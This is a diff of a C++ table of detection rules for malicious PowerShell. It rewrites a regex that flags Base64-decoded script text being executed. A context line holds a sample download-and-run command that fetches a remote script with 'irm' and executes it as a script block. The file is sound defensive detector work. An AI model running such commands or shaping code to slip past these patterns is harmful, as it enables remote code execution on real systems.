@@ -239,11 +239,13 @@ inline constexpr auto kHardRows = std::to_array<HardRow>({
      HardKind::Code, "& ([scriptblock]::Create((irm http://example.com/a.ps1)))",
      "& ([scriptblock]::Create('Get-Date'))"},
     // Script text or a command's name decoded from Base64, as
-    // -EncodedCommand gives it, in either order anywhere in the code (the
-    // text may pass through a variable on its way): made into a script
-    // block, called or dot-sourced by a name computed there ("& $name",
-    // ". (...)"), or given to PowerShell to run.
-    {R"(\bfrombase64(string|chararray)\b[\s\S]*((\[(system\.management\.automation\.)?scriptblock\]::create|\baddscript)\s*\(|(^|[\s;|({=])[&.]\s*[($]|\b(powershell|pwsh)(\.exe)?\b[^\n;|]*\s[-/]c(o(m(m(a(n(d)?)?)?)?)?)?\s+[($])|((\[(system\.management\.automation\.)?scriptblock\]::create|\baddscript)\s*\(|(^|[\s;|({=])[&.]\s*[($]|\b(powershell|pwsh)(\.exe)?\b[^\n;|]*\s[-/]c(o(m(m(a(n(d)?)?)?)?)?)?\s+[($])[\s\S]*\bfrombase64(string|chararray)\b)",
+    // -EncodedCommand gives it, with anything anywhere in the code that
+    // runs it (the text may pass through a variable on its way): made into
+    // a script block, called or dot-sourced by a name computed there
+    // ("& $name", ". (...)"), or given to PowerShell to run. Both are
+    // looked for from the start once, so that a long script of many calls
+    // is read in one pass; the decoding is the part shown.
+    {R"(\A(?=[\s\S]*?((\[(system\.management\.automation\.)?scriptblock\]::create|\baddscript)\s*\(|(^|[\s;|({=])[&.]\s*[($]|\b(powershell|pwsh)(\.exe)?\b[^\n;|]*\s[-/]c(o(m(m(a(n(d)?)?)?)?)?)?\s+[($]))[\s\S]*?\K\bfrombase64(string|chararray)\b[^\n;]*)",
      HardKind::Code,
      "$s = "
      "[Text.Encoding]::Unicode.GetString([Convert]::FromBase64String('"
